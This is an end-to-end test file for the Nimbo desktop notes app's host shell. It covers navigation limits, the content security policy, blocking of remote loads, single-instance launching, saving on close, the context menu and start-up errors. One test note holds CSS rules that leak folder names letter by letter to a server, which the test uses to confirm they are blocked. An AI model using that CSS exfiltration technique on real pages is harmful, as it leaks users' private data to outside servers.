// The host shell in the real app: where the page may go, what it may load from elsewhere, one
// instance per configuration folder, closing without losing a save, the right-click menu, and
// a start-up failure a user can see.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { existsSync, readFileSync, writeFileSync, mkdirSync } from 'node:fs';
import { setTimeout as sleep } from 'node:timers/promises';
import { askToClose, binary, freshProfile, invoke, launch, loopbackListeners, previewDrawn, screenshot, storeFolder, sqlite3, waitForDatabase, waitForNewWindow, windowsNamed, xdotool, By, until, expandFolder } from './harness.mjs';

const TIMEOUT = 10000;
const DB = 'sqlite:app.db';

async function waitFor(condition, timeout = TIMEOUT, what = 'condition') {
  const start = Date.now();
  while (Date.now() - start < timeout) {
    if (await condition()) return;
    await sleep(100);
  }
  throw new Error(`timed out waiting for ${what}`);
}

function appWindow() {
  const [id] = windowsNamed('^Nimbo$');
  assert.ok(id, 'the Nimbo window is on screen');
  return id;
}

// Gone, or a zombie nobody has reaped yet.
function processEnded(pid) {
  try {
    return readFileSync(`/proc/${pid}/stat`, 'utf8').split(') ')[1][0] === 'Z';
  } catch {
    return true;
  }
}

const storedCount = (profile, table) => Number(sqlite3(profile, `SELECT count(*) FROM ${table}`));

// Stores one folder of notes through the bridge, reloads so the workspace reads them, and opens
// the folder.
async function seed(driver, folder, notes) {
  await waitForDatabase(driver, TIMEOUT);
  await storeFolder(driver, folder, notes);
  await driver.navigate().refresh();
  await expandFolder(driver, folder);
}

async function openInSplitView(driver, folder, title) {
  const row = By.xpath(`//aside//div[@title="${folder}"]/following-sibling::div/div[span[normalize-space()="${title}"]]`);
  await driver.wait(until.elementLocated(row), TIMEOUT).click();
  await driver.wait(until.elementLocated(By.xpath(`//main//h1[normalize-space()="${title}"]`)), TIMEOUT);
  const split = await driver.findElements(By.css('main button[title="Split"][aria-pressed="true"]'));
  if (!split.length) await driver.findElement(By.css('main button[title="Split"]')).click();
  await previewDrawn(driver, TIMEOUT);
}

test('the page never leaves its origin, and keeps invoke', async () => {
  const remote = await loopbackListeners(['navigation']);
  const app = await launch();
  try {
    const { driver } = app;
    for (const target of ['about:blank', 'data:text/html,<p>elsewhere</p>', remote.url.navigation, 'nimbo://elsewhere/']) {
      await driver.executeScript('window.__e2eStayed = true; location = arguments[0];', target);
      // A refused navigation leaves no trace to wait for; a followed one would be under way by now.
      await sleep(1000);
      assert.equal(await driver.executeScript('return window.__e2eStayed === true'), true, target);
      assert.equal(await driver.getCurrentUrl(), 'nimbo://localhost/', target);
      assert.deepEqual(await invoke(driver, 'plugin:sql|select', { db: DB, query: 'SELECT 1 AS one', values: [] }), { ok: true, value: [{ one: 1 }] });
    }
    // The page's own routes still load.
    await driver.get('nimbo://localhost/settings');
    assert.equal(await driver.getCurrentUrl(), 'nimbo://localhost/settings');
    assert.deepEqual(remote.reached(), []);
  } finally {
    await app.quit();
    remote.close();
  }
});

test('every page response carries the content policy, and the page cannot reach another host', async () => {
  const remote = await loopbackListeners(['fetch', 'beacon', 'socket']);
  const app = await launch();
  try {
    const { driver } = app;
    const policies = await driver.executeAsyncScript(`
      const done = arguments[arguments.length - 1];
      const paths = ['/', '/settings', document.querySelector('script[src]').getAttribute('src'), '/locales/en/translation.json', '/logo.svg'];
      Promise.all(paths.map((path) => fetch(path).then((r) => r.headers.get('content-security-policy')))).then(done);`);
    for (const policy of policies) {
      assert.match(policy, /(^|; )default-src 'self' data: blob:(;|$)/);
      assert.match(policy, /(^|; )script-src 'self'(;|$)/);
      assert.match(policy, /(^|; )connect-src 'self' data: blob:(;|$)/);
      assert.match(policy, /(^|; )object-src 'none'(;|$)/);
      assert.match(policy, /(^|; )frame-src 'none'(;|$)/);
    }
    const outcome = await driver.executeAsyncScript(
      `const done = arguments[arguments.length - 1];
       const [fetchUrl, beaconUrl, socketUrl] = arguments;
       navigator.sendBeacon(beaconUrl, 'x');
       try { new WebSocket(socketUrl.replace('https:', 'wss:')); } catch {}
       fetch(fetchUrl).then(() => done('fetched'), () => done('refused'));`,
      remote.url.fetch,
      remote.url.beacon,
      remote.url.socket,
    );
    assert.equal(outcome, 'refused');
    await sleep(1000);
    assert.deepEqual(remote.reached(), []);
  } finally {
    await app.quit();
    remote.close();
  }
});

// Each kind of markup that can load something, at its own address.
const IMAGE_KINDS = ['img', 'srcset', 'picture', 'poster', 'svgImage', 'feImage', 'styleAttribute', 'cssBackground', 'inputImage', 'exfiltration'];
const OTHER_KINDS = ['video', 'audio', 'cssImport', 'fontFace', 'linkStylesheet', 'linkPreload', 'linkPrefetch', 'object', 'embed', 'iframe', 'script'];

function remoteNote(url) {
  return `# Remote

<img src="${url.img}" alt="img">
<img srcset="${url.srcset} 1x" alt="srcset">
<picture><source srcset="${url.picture}"><img alt="picture"></picture>
<video src="${url.video}" poster="${url.poster}" width="20" height="20"></video>
<audio src="${url.audio}" controls></audio>
<svg width="20" height="20"><image href="${url.svgImage}" width="20" height="20"/></svg>
<svg width="20" height="20"><filter id="f"><feImage href="${url.feImage}"/></filter><rect width="20" height="20" filter="url(#f)"/></svg>
<div style="background:url(${url.styleAttribute});width:20px;height:20px"></div>
<style>
@import url("${url.cssImport}");
@font-face { font-family: remote; src: url(${url.fontFace}); }
.remote-background { background: url(${url.cssBackground}); width: 20px; height: 20px; font-family: remote; }
</style>
<div class="remote-background">text</div>
<link rel="stylesheet" href="${url.linkStylesheet}">
<link rel="preload" as="style" href="${url.linkPreload}">
<link rel="prefetch" href="${url.linkPrefetch}">
<object data="${url.object}" width="20" height="20"></object>
<embed src="${url.embed}" width="20" height="20">
<iframe src="${url.iframe}" width="20" height="20"></iframe>
<script src="${url.script}"></script>
<input type="image" src="${url.inputImage}" alt="input">
`;
}

// Styles that would tell a server the app's own folder names, one letter at a time.
function exfiltrationNote(url) {
  const rules = [...'ABCDEFGHIJKLMNOPQRSTUVWXYZ']
    .map((letter) => `aside div[title^="${letter}"] { background-image: url(${url.exfiltration}?${letter}); }`)
    .join('\n');
  return `# Styles\n\n<style>\n${rules}\ninput[value^="a"] { background-image: url(${url.exfiltration}?input); }\n</style>\n`;
}

// Loads an image from script, which no rule of the page can refuse; only the host can.
const loadImageFromScript = (driver, url) =>
  driver.executeAsyncScript(
    `const done = arguments[arguments.length - 1];
     const image = new Image();
     image.onload = () => done('loaded');
     image.onerror = () => done('failed');
     image.src = arguments[0];`,
    url,
  );

// Turns the user's setting on or off as the settings page stores it; the page tells the host
// when it starts.
async function restartPageWithRemoteImages(driver, allow) {
  await driver.executeScript('localStorage.setItem("remoteImages", arguments[0])', String(allow));
  await driver.navigate().refresh();
  await expandFolder(driver, 'Secret');
}

test('a note loads nothing from elsewhere by default, and only images once they are allowed', async (t) => {
  const remote = await loopbackListeners([...IMAGE_KINDS, ...OTHER_KINDS, 'scriptImage']);
  const app = await launch();
  try {
    const { driver } = app;
    await seed(driver, 'Secret', [
      { title: 'Remote', content: remoteNote(remote.url) },
      { title: 'Styles', content: exfiltrationNote(remote.url) },
    ]);
    const openBoth = async () => {
      await openInSplitView(driver, 'Secret', 'Remote');
      await openInSplitView(driver, 'Secret', 'Styles');
      await openInSplitView(driver, 'Secret', 'Remote');
    };
    await openBoth();
    assert.equal(await loadImageFromScript(driver, remote.url.scriptImage), 'failed');
    // Blocked loads fail at once; give any that slipped through time to connect.
    await sleep(2000);
    assert.deepEqual(remote.reached(), []);

    for (const [args, expected] of [
      [{ allow: 'yes' }, /allow/],
      [{}, /allow/],
    ]) {
      const answer = await invoke(driver, 'set_remote_images', args);
      assert.equal(answer.ok, false, JSON.stringify(args));
      assert.match(answer.value, expected);
    }
    await restartPageWithRemoteImages(driver, true);
    await openBoth();
    await loadImageFromScript(driver, remote.url.scriptImage);
    await waitFor(() => remote.hits.img > 0 && remote.hits.scriptImage > 0, TIMEOUT, 'the remote images to be requested');
    await sleep(2000);
    const reached = remote.reached();
    t.diagnostic(`requested with remote images allowed: ${reached.join(', ')}`);
    assert.deepEqual(reached.filter((kind) => OTHER_KINDS.includes(kind)), [], `reached: ${reached}`);

    // Off again: nothing more is sent.
    await restartPageWithRemoteImages(driver, false);
    const before = { ...remote.hits };
    await openBoth();
    await loadImageFromScript(driver, remote.url.scriptImage);
    await sleep(2000);
    assert.deepEqual(remote.hits, before);
  } finally {
    await app.quit();
    remote.close();
  }
});

test('a second launch on the same folder brings the first window forward and exits; another folder gets its own', async () => {
  const app = await launch();
  const other = freshProfile();
  const env = (profile) => ({
    ...process.env,
    XDG_CONFIG_HOME: profile.configHome,
    XDG_DATA_HOME: profile.dataHome,
    XDG_CACHE_HOME: profile.cacheHome,
  });
  const otherApp = spawn(binary, [], { env: env(other), stdio: 'ignore' });
  try {
    const first = appWindow();
    await waitFor(() => windowsNamed('^Nimbo$').length === 2, 20000, 'a window for the other folder');
    const otherWindow = windowsNamed('^Nimbo$').find((id) => id !== first);
    xdotool('windowfocus', '--sync', otherWindow);
    assert.equal(xdotool('getwindowfocus').trim(), otherWindow);

    const started = Date.now();
    const second = spawn(binary, [], { env: env(app.profile), stdio: ['ignore', 'ignore', 'pipe'] });
    let stderr = '';
    second.stderr.on('data', (chunk) => (stderr += chunk));
    const status = await new Promise((resolve) => second.on('exit', (code) => resolve(code)));
    assert.equal(status, 0, stderr);
    assert.ok(Date.now() - started < 5000, `the second launch took ${Date.now() - started} ms`);
    await waitFor(() => xdotool('getwindowfocus').trim() === first, 5000, 'the first window to take the focus');
    assert.equal(windowsNamed('^Nimbo$').length, 2);
    // The first instance carries on.
    assert.equal((await invoke(app.driver, 'plugin:sql|select', { db: DB, query: 'SELECT 1 AS one', values: [] })).ok, true);
  } finally {
    otherApp.kill();
    await app.quit();
  }
});

test('a launch right after the previous one closed on the same folder opens its own window', async () => {
  const profile = freshProfile();
  for (let round = 0; round < 2; round++) {
    const app = await launch({ profile });
    assert.equal(await app.driver.getTitle(), 'Nimbo');
    await app.quit();
  }
});

test('closing the window waits for the page to save, and not longer than 5 s', async () => {
  const cases = [
    // The page saves in a second and a half: the window waits for it.
    {
      name: 'saves',
      flush: `window.nimboFlushBeforeClose = () => new Promise((resolve) => setTimeout(resolve, 1500)).then(() =>
        window.__NIMBO__.invoke('plugin:sql|execute', { db: 'sqlite:app.db', query: "INSERT INTO folders (name, date_created) VALUES ('saved on close', datetime('now'))", values: [] }));`,
      closedAfter: [1400, 5000],
      folders: 1,
    },
    // A save that never ends is given up after 5 s.
    // (Its resolver is kept, or the engine collects the promise and gives up on it early.)
    { name: 'hangs', flush: 'window.nimboFlushBeforeClose = () => new Promise((resolve) => (window.__e2eResolve = resolve));', closedAfter: [4900, 12000], folders: 0 },
    // Nothing to save: the window goes at once.
    { name: 'nothing pending', flush: '', closedAfter: [0, 2000], folders: 0 },
  ];
  for (const { name, flush, closedAfter, folders } of cases) {
    const app = await launch();
    try {
      await waitForDatabase(app.driver, TIMEOUT);
      if (flush) {
        // The editor installs its own while it is drawn; wait until the workspace has settled.
        await app.driver.wait(until.elementLocated(By.css('aside')), TIMEOUT);
        await sleep(1000);
        await app.driver.executeScript(`${flush} window.nimboFlushBeforeClose.fromTest = true;`);
        await sleep(500);
        assert.equal(await app.driver.executeScript('return window.nimboFlushBeforeClose?.fromTest === true'), true, `${name}: the test's flush is in place`);
      }
      const window = appWindow();
      const pid = Number(xdotool('getwindowpid', window));
      const started = Date.now();
      askToClose(window);
      await waitFor(() => processEnded(pid), 15000, `the process to end (${name})`);
      const took = Date.now() - started;
      assert.ok(took >= closedAfter[0] && took <= closedAfter[1], `${name}: closed after ${took} ms; ${app.stderr().split('\n').filter((line) => line.startsWith('nimbo:')).join(' / ')}`);
      assert.equal(storedCount(app.profile, "folders WHERE name = 'saved on close'"), folders, name);
    } finally {
      await app.quit().catch(() => {});
    }
  }
});

test('the close button while a long statement runs ends the process within 2 s', async () => {
  const app = await launch();
  try {
    const { driver } = app;
    await waitForDatabase(driver, TIMEOUT);
    // About ten seconds of work for SQLite on this machine, and it never yields.
    await driver.executeScript(`window.__NIMBO__.invoke('plugin:sql|select', { db: 'sqlite:app.db', values: [],
      query: 'WITH RECURSIVE c(x) AS (SELECT 1 UNION ALL SELECT x + 1 FROM c WHERE x < 300000000) SELECT count(*) AS n FROM c' });`);
    await sleep(500);
    const window = appWindow();
    const pid = Number(xdotool('getwindowpid', window));
    const started = Date.now();
    askToClose(window);
    await waitFor(() => processEnded(pid), 15000, 'the process to end');
    assert.ok(Date.now() - started <= 2000, `the process ended ${Date.now() - started} ms after the close`);
  } finally {
    await app.quit().catch(() => {});
  }
});

// Windows big enough to be a menu; a menu is a new one of these.
function sizedWindows() {
  return windowsNamed('.*').filter((id) => {
    const [, width, height] = /Geometry: (\d+)x(\d+)/.exec(xdotool('getwindowgeometry', id)) ?? [];
    return Number(width) > 20 && Number(height) > 20;
  });
}

test('the right-click menu offers no reload, back or forward; text fields keep cut, copy and paste', async () => {
  const app = await launch();
  try {
    const { driver } = app;
    const window = appWindow();
    const rightClickAt = async (element) => {
      const rect = await driver.executeScript('const r = arguments[0].getBoundingClientRect(); return [r.x + r.width / 2, r.y + r.height / 2];', element);
      xdotool('mousemove', '--window', window, String(Math.round(rect[0])), String(Math.round(rect[1])));
      xdotool('click', '3');
    };
    // The page's background: WebKit would offer only Back, Forward, Stop and Reload there.
    const before = sizedWindows();
    await rightClickAt(await driver.findElement(By.css('main')));
    await sleep(1000);
    screenshot('context-menu-background');
    assert.deepEqual(sizedWindows().filter((id) => !before.includes(id)), []);

    // A text field: the menu is there, with its editing entries.
    const field = await driver.executeScript(`
      const input = document.createElement('input');
      input.value = 'some text';
      input.style.cssText = 'position:fixed;left:300px;top:300px;width:300px;z-index:1000';
      document.body.append(input);
      input.focus();
      input.select();
      return input;`);
    await rightClickAt(field);
    await waitFor(() => sizedWindows().some((id) => !before.includes(id)), 5000, 'the text field menu');
    screenshot('context-menu-text-field');
    xdotool('key', 'Escape');
  } finally {
    await app.quit();
  }
});

test('a start-up failure shows an error box when there is a display, and ends with 101 either way', async () => {
  const profile = freshProfile();
  // A file where the configuration folder should be: the database folder cannot be created.
  mkdirSync(profile.root, { recursive: true });
  writeFileSync(profile.configHome, 'not a folder');
  const env = { ...process.env, XDG_CONFIG_HOME: profile.configHome, XDG_DATA_HOME: profile.dataHome, XDG_CACHE_HOME: profile.cacheHome };
  const run = (extra) => {
    const child = spawn(binary, [], { env: { ...env, ...extra }, stdio: ['ignore', 'ignore', 'pipe'] });
    let stderr = '';
    child.stderr.on('data', (chunk) => (stderr += chunk));
    return { child, stderr: () => stderr, status: new Promise((resolve) => child.on('exit', (code) => resolve(code))) };
  };

  const before = windowsNamed('.*');
  const shown = run({});
  const box = await waitForNewWindow(before, 20000);
  assert.equal(xdotool('getwindowname', box).trim(), 'Nimbo');
  screenshot('startup-failure');
  assert.ok(existsSync(profile.configHome));
  xdotool('windowfocus', '--sync', box);
  xdotool('key', 'Return');
  assert.equal(await shown.status, 101);
  assert.match(shown.stderr(), /fatal error: running the application failed: /);

  const headless = run({ DISPLAY: '', WAYLAND_DISPLAY: '' });
  assert.equal(await headless.status, 101);
  assert.match(headless.stderr(), /no display/);
});
